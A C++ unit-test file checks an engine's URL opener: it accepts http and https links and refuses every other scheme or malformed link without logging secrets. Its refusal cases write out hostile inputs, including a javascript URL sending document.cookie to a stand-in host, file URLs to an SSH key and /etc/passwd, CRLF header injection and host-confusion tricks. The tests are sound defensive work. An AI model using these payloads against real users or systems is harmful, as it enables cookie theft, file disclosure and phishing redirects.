#include <gtest/gtest.h>

#include "engine/core/log.h"
#include "engine/platform/headless.h"
#include "engine/platform/url_opener.h"

using namespace engine;

namespace {

class UrlOpenerTest : public ::testing::Test {
protected:
    void SetUp() override {
        LogCapture::SetEcho(false);
        LogCapture::Clear();
    }
    void TearDown() override { LogCapture::SetEcho(true); }

    // True when some log line contains `needle`.
    static bool Logged(std::string_view needle) { return LogCapture::Contains(needle); }
};

TEST_F(UrlOpenerTest, WebLinksGoThrough) {
    const std::string links[] = {
        "http://example.com",     "https://www.example.com/kivo?lang=de#top",
        "HTTPS://EXAMPLE.COM/",   "https://[2001:db8::1]:8443/x",
        "https://例子.测试/页面",
    };
    RecordingUrlOpener opener;
    for (const std::string& url : links)
        EXPECT_TRUE(opener.Open(url)) << url;
    EXPECT_EQ(opener.Opened(), std::vector<std::string>(std::begin(links), std::end(links)));
    EXPECT_EQ(LogCapture::Count("Recorded the "), 5);
    EXPECT_TRUE(Logged("Recorded the https link to [2001:db8::1] without opening it"));
}

struct Refused {
    std::string url;
    std::string logged; // what the one warning says
    std::string secret; // what it must not repeat
};

// Each link is refused with one warning that says why and never repeats the part that must stay out.
template <size_t N> void ExpectAllRefused(const Refused (&cases)[N]) {
    RecordingUrlOpener opener;
    for (const Refused& c : cases) {
        SCOPED_TRACE(c.url);
        LogCapture::Clear();
        EXPECT_FALSE(opener.Open(c.url));
        ASSERT_EQ(LogCapture::Lines().size(), 1u);
        const LogLine& line = LogCapture::Lines()[0];
        EXPECT_EQ(line.level, LogLevel::Warning);
        EXPECT_NE(line.text.find(c.logged), std::string::npos) << line.text;
        if (!c.secret.empty()) {
            EXPECT_EQ(line.text.find(c.secret), std::string::npos) << line.text;
        }
    }
    EXPECT_TRUE(opener.Opened().empty());
}

TEST_F(UrlOpenerTest, EverythingElseIsRefusedNamingOnlyTheScheme) {
    const Refused cases[] = {
        {"file:///home/kid/.ssh/id_rsa", "the scheme \"file\"", "id_rsa"},
        {"javascript:fetch('https://x.example/?t='+document.cookie)", "the scheme \"javascript\"", "cookie"},
        {"JavaScript:alert(1)", "the scheme \"javascript\"", "alert"},
        {"intent://scan/#Intent;scheme=zxing;package=com.evil;end", "the scheme \"intent\"", "com.evil"},
        {"market://details?id=com.kivo.house&token=s3cr3t", "the scheme \"market\"", "s3cr3t"},
        {"data:text/html;base64,PHNjcmlwdD4=", "the scheme \"data\"", "PHNjcmlwdD4"},
        {"mailto:parent@example.com", "the scheme \"mailto\"", "parent@"},
        {"", "without a scheme", ""},
        {"www.example.com/page", "without a scheme", "example"},
        {"/etc/passwd", "without a scheme", "passwd"},
        {"1http://x", "without a scheme", "1http"},
        {"https://", "https link without a host", ""},
        {"https:///path-only", "https link without a host", "path-only"},
        {"http:example.com", "http link without a host", "example.com"},
        {"https://user:hunter2@", "https link without a host", "hunter2"},
        {" https://example.com", "without a scheme", "example.com"},
        {"https://exa mple.com", "https link without a host or with spaces", "mple"},
        {"https://example.com/\r\nSet-Cookie: a", "https link without a host or with spaces", "Set-Cookie"},
        {std::string("https://example.com/\0x", 21), "https link without a host or with spaces", "example"},
    };
    ExpectAllRefused(cases);
}

TEST_F(UrlOpenerTest, LinksThatReadTwoWaysOrCannotBeVisitedAreRefused) {
    const Refused cases[] = {
        // A browser visits evil.example here; a lax reader took good.example for the host.
        {"https://evil.example\\@good.example/", "a backslash at byte 20", "good.example"},
        {"https://evil.example\\.good.example/", "a backslash", "good.example"},
        {"https://a@evil.example@good.example/", "more than one '@'", "good.example"},
        {"http://[]/", "a malformed IPv6 address", ""},
        {"http://example.com:99999999/?token=s3cr3t", "a port that is not 1 to 65535", "s3cr3t"},
        {"https://example.com/a|b?token=s3cr3t", "a '|' at byte 21", "s3cr3t"},
    };
    for (const Refused& c : cases) EXPECT_FALSE(IsWebUrl(c.url)) << c.url;
    ExpectAllRefused(cases);
}

TEST_F(UrlOpenerTest, TheLogOfAnOpenedLinkKeepsItsPathAndPasswordOut) {
    RecordingUrlOpener opener;
    ASSERT_TRUE(opener.Open("https://kid:hunter2@shop.example.com:444/buy?card=4111#pay"));
    ASSERT_EQ(LogCapture::Lines().size(), 1u);
    const std::string& text = LogCapture::Lines()[0].text;
    EXPECT_EQ(text, "Recorded the https link to shop.example.com without opening it");
}

TEST_F(UrlOpenerTest, SchemesReadAsTheStandardSaysOrNotAtAll) {
    EXPECT_EQ(UrlScheme("HtTpS://x"), "https");
    EXPECT_EQ(UrlScheme("git+ssh://x"), "git+ssh");
    EXPECT_EQ(UrlScheme("no scheme here"), "");
    EXPECT_EQ(UrlScheme(":x"), "");
    EXPECT_EQ(UrlScheme("a b:c"), "");
    std::string tooLong(40, 'a');
    tooLong += ":x";
    EXPECT_EQ(UrlScheme(tooLong), "") << "too long to be a scheme";
}

TEST_F(UrlOpenerTest, TheDesktopOpenerRefusesTheSameLinks) {
    DesktopUrlOpener desktop;
    EXPECT_FALSE(desktop.Open("file:///etc/passwd"));
    EXPECT_FALSE(desktop.Open("intent://x#Intent;end"));
    EXPECT_EQ(LogCapture::Count("Refused to open a link with the scheme"), 2);
    EXPECT_FALSE(Logged("browser")) << "nothing reached SDL";
}

TEST_F(UrlOpenerTest, WithNothingInstalledLinksAreOnlyLogged) {
    ASSERT_EQ(SetUrlOpener(nullptr), &CurrentUrlOpener()) << "no runtime has one installed here";
    EXPECT_FALSE(OpenUrl("https://www.example.com/about"));
    EXPECT_TRUE(Logged("Not opening the https link to www.example.com: no browser in this run"));
}

TEST_F(UrlOpenerTest, AnInstalledOpenerIsUsedUntilPutBack) {
    RecordingUrlOpener mine;
    UrlOpener* before = SetUrlOpener(&mine);
    EXPECT_TRUE(OpenUrl("https://example.com/a"));
    EXPECT_FALSE(OpenUrl("javascript:void(0)"));
    EXPECT_EQ(mine.Opened(), std::vector<std::string>{"https://example.com/a"});
    EXPECT_EQ(SetUrlOpener(before), &mine);
    EXPECT_NE(&CurrentUrlOpener(), &mine);
}

TEST_F(UrlOpenerTest, AHeadlessRunRecordsLinksAndPutsTheOpenerBack) {
    UrlOpener* before = &CurrentUrlOpener();
    {
        HeadlessRuntime rt;
        EXPECT_TRUE(OpenUrl("https://example.com/grown-ups"));
        EXPECT_FALSE(OpenUrl("file:///tmp/x"));
        EXPECT_EQ(rt.Links().Opened(), std::vector<std::string>{"https://example.com/grown-ups"});
        EXPECT_TRUE(Logged("Recorded the https link to example.com without opening it"));
    }
    EXPECT_EQ(&CurrentUrlOpener(), before);
}

} // namespace
